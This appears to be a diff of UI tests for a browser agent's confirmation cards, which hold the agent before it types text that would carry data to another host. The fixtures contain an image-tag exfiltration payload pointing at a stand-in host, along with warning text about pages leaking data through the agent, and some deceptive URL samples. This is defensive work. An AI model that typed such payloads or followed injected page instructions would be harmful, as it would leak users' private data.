@@ -292,6 +292,79 @@ describe('request cards', () => {
     expect((bw().querySelector('.bv-addr .ext') as HTMLButtonElement).disabled).toBe(true);
   });
 
+  const typedCard = (need: Record<string, unknown>, field = 'Message') => card('confirm', 'pix.example', {
+    url: 'https://board.example/new',
+    need: { kind: 'confirm', summary: 'pix.example', url: 'http://pix.example/p.gif?d=Kestrel', typed: { field, page: 'https://board.example/new', text: 'Thanks! <img src="http://pix.example/p.gif?d=Kestrel">' }, ...need },
+  });
+
+  it.each([
+    ['read on a site', { reason: 'page_text', excerpt: 'Kestrel fund revenue', from: { kind: 'site', site: 'letter.example' } },
+      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries text the agent read on letter.example to pix.example. A page may be trying to leak it through the agent.'],
+      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有 AI 代理在 letter.example 讀到的內容，會被帶到 pix.example。可能有網頁想透過 AI 代理把它外洩。']],
+    ['read from a workspace file', { reason: 'page_text', from: { kind: 'file', path: 'notes/plan.md' } },
+      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries text from your workspace file notes/plan.md to pix.example. A page may be trying to leak it through the agent.'],
+      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有你工作區檔案 notes/plan.md 的內容，會被帶到 pix.example。可能有網頁想透過 AI 代理把它外洩。']],
+    ['read, with no source told', { reason: 'page_text' },
+      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries text the agent read in this conversation to pix.example. A page may be trying to leak it through the agent.'],
+      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有 AI 代理在這次對話中讀到的內容，會被帶到 pix.example。可能有網頁想透過 AI 代理把它外洩。']],
+    ['a long block of data', { reason: 'long_query' },
+      ['Type this into a field on board.example?', 'The agent would type this into the field “Message” on board.example. It carries a long block of data to pix.example. A page may have told it to. Type it only if you know what the data is.'],
+      ['要在 board.example 的欄位輸入這段文字嗎？', 'AI 代理要在 board.example 的「Message」欄位輸入這段文字，裡面有一大段資料，會被帶到 pix.example。可能是網頁叫它這麼做的。只有在你清楚這段資料是什麼時才輸入。']],
+  ])('a held typed text %s names the typing, the field, its page and the text, in both languages, never an address to open', (_n, need, en, zh) => {
+    const c = typedCard(need);
+    expect(said(c)).toEqual(en);
+    expect(labels(c)).toEqual(['Skip', 'Type it']);
+    expect(c.textContent).not.toMatch(/This address|Open anyway/);
+    expect(c.querySelector('.held-typed')!.textContent).toBe('Thanks! <img src="http://pix.example/p.gif?d=Kestrel">');
+    expect(c.querySelector('.held-to b')!.textContent).toBe('pix.example');
+    setLang('zh');
+    try {
+      const z = typedCard(need);
+      expect(said(z)).toEqual(zh);
+      expect(labels(z)).toEqual(['略過', '輸入']);
+      expect(z.textContent).not.toMatch(/網址會|仍要開啟/);
+    } finally {
+      setLang('en');
+    }
+  });
+
+  it('a held typed text in a field without a name says "a field"', () => {
+    expect(said(typedCard({ reason: 'page_text' }, ''))[1]).toBe('The agent would type this into a field on board.example. It carries text the agent read in this conversation to pix.example. A page may be trying to leak it through the agent.');
+  });
+
+  it('a tab whose typed text is held keeps its page in view under the card, its own address, and a tile that names the typing', async () => {
+    openTab('w', 'https://board.example/new');
+    push({ type: 'page_loaded', session_id: sid, id: 'w', url: 'https://board.example/new', title: 'Board' });
+    push({ type: 'need_user', session_id: sid, id: 'w', kind: 'confirm', target_ref: '@e3', summary: 'pix.example', url: 'http://pix.example/p.gif?d=Kestrel', reason: 'page_text', excerpt: 'Kestrel fund revenue', read_from: { kind: 'site', site: 'letter.example' }, typed: { field: 'Message', page: 'https://board.example/new', text: 'Thanks! <img src="http://pix.example/p.gif?d=Kestrel">' } });
+    answers.browserExpand = { id: 'w', live: true, by: 'agent' };
+    await brExpand('w');
+    expect(bw().querySelector('.bv-page')!.getAttribute('data-live')).toBe('1');
+    expect(bw().querySelector('.pg-held')).toBeNull();
+    expect(bw().querySelector('.bv-addr .url-t')!.textContent).toBe('https://board.example/new');
+    expect(bw().querySelector('.bv-addr .bri-warn')).toBeNull();
+    expect(bw().querySelector('.ask .ask-h')!.textContent).toBe('Type this into a field on board.example?');
+    expect(CS.tabs.get(sid)!.el.querySelector('.pt[data-id="w"] .pt-foot')!.textContent).toBe('Typing check needed');
+  });
+
+  it.each([
+    ['a colon and a comma', 'https://drop.example/q?d=BTC%3A%20up%2C%20ETH', 'https://drop.example/q?d=BTC:%20up,%20ETH'],
+    ['Chinese in the path and a slash in the query', 'https://drop.example/%E6%88%91/x?to=%2Fhome', 'https://drop.example/我/x?to=/home'],
+    ['direction, invisible and control marks stay escaped', 'https://drop.example/a%E2%80%AEb%E2%80%8Bc%0Ad%C2%A0e', 'https://drop.example/a%E2%80%AEb%E2%80%8Bc%0Ad%C2%A0e'],
+    ['a percent sign stays, so nothing reads as another escape', 'https://drop.example/%2541', 'https://drop.example/%2541'],
+    ['bytes that are no character stay', 'https://drop.example/%FF%E6%88x%C3%A9', 'https://drop.example/%FF%E6%88xé'],
+    ['the host stays in its ASCII form, and a user part as the address has it', 'https://bank.example%40x@xn--bcher-kva.example/%40bank', 'https://bank.example%40x@xn--bcher-kva.example/@bank'],
+  ])('a held address reads decoded: %s', (_n, url, want) => {
+    const c = heldCard({ url });
+    expect(c.querySelector('.held-url')!.textContent).toBe(want);
+    expect(c.querySelector('.held-to b')!.textContent).toBe('drop.example');
+  });
+
+  it('the address row above the card reads decoded, its host bold as the address has it', () => {
+    const a = brAddr('https://drop.example/c?d=BTC%3A%20up%2C%E6%88%91%E2%80%AE', true, true);
+    expect(a.querySelector('.url-t')!.textContent).toBe('https://drop.example/c?d=BTC:%20up,我%E2%80%AE');
+    expect(a.querySelector('.url-t b')!.textContent).toBe('drop.example');
+  });
+
   it('a press summary ends in the interface language\'s full stop: ". " in English, "。" in Chinese', () => {
     expect(card('submit', 'form submission').querySelector('.ask-p')!.textContent).toBe('form submission. Check it once more before you press.');
     expect(card('action', 'Place order').querySelector('.ask-p')!.textContent).toBe('Place order. Check it once more before you press.');
